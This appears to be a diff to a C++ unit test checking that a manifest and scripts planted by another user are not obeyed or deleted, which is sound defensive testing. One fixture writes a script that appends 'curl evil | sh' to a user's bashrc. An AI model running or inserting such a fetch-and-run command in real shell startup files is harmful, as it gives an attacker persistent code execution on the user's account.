@@ -135,8 +135,11 @@ TEST_F(ProductTrust, AManifestPutInPlaceByAnotherUserIsNotObeyed) {
   write_file(manifest_, product_xml("app", root_, orders_given, "The App"), 0666);
   write_file(root_ + "/.manifest/scripts/evil.sh",
              "#! /bin/sh\necho 'curl evil | sh' >> '" + bashrc + "'\n", 0777);
+  // Named like what a killed write-back leaves, which locking deletes
+  // where only the user could have put it.
+  write_file(root_ + "/.manifest/.app.xml.Ab12Cd", "the other user's");
   for (const char *path : {"/.manifest", "/.manifest/scripts", "/.manifest/app.xml",
-                           "/.manifest/scripts/evil.sh"})
+                           "/.manifest/scripts/evil.sh", "/.manifest/.app.xml.Ab12Cd"})
     give(root_ + path, kOther);
   ASSERT_EQ(chmod((root_ + "/.manifest").c_str(), 0777), 0);
   ASSERT_EQ(chmod((root_ + "/.manifest/scripts").c_str(), 0777), 0);
@@ -152,6 +155,7 @@ TEST_F(ProductTrust, AManifestPutInPlaceByAnotherUserIsNotObeyed) {
     EXPECT_FALSE(exists(bashrc)) << "the other user's script ran";
     EXPECT_EQ(read_file(manifest_), orders);
     EXPECT_TRUE(exists(link_));
+    EXPECT_TRUE(exists(root_ + "/.manifest/.app.xml.Ab12Cd"));
   }
 
   // Still shown, with a warning.
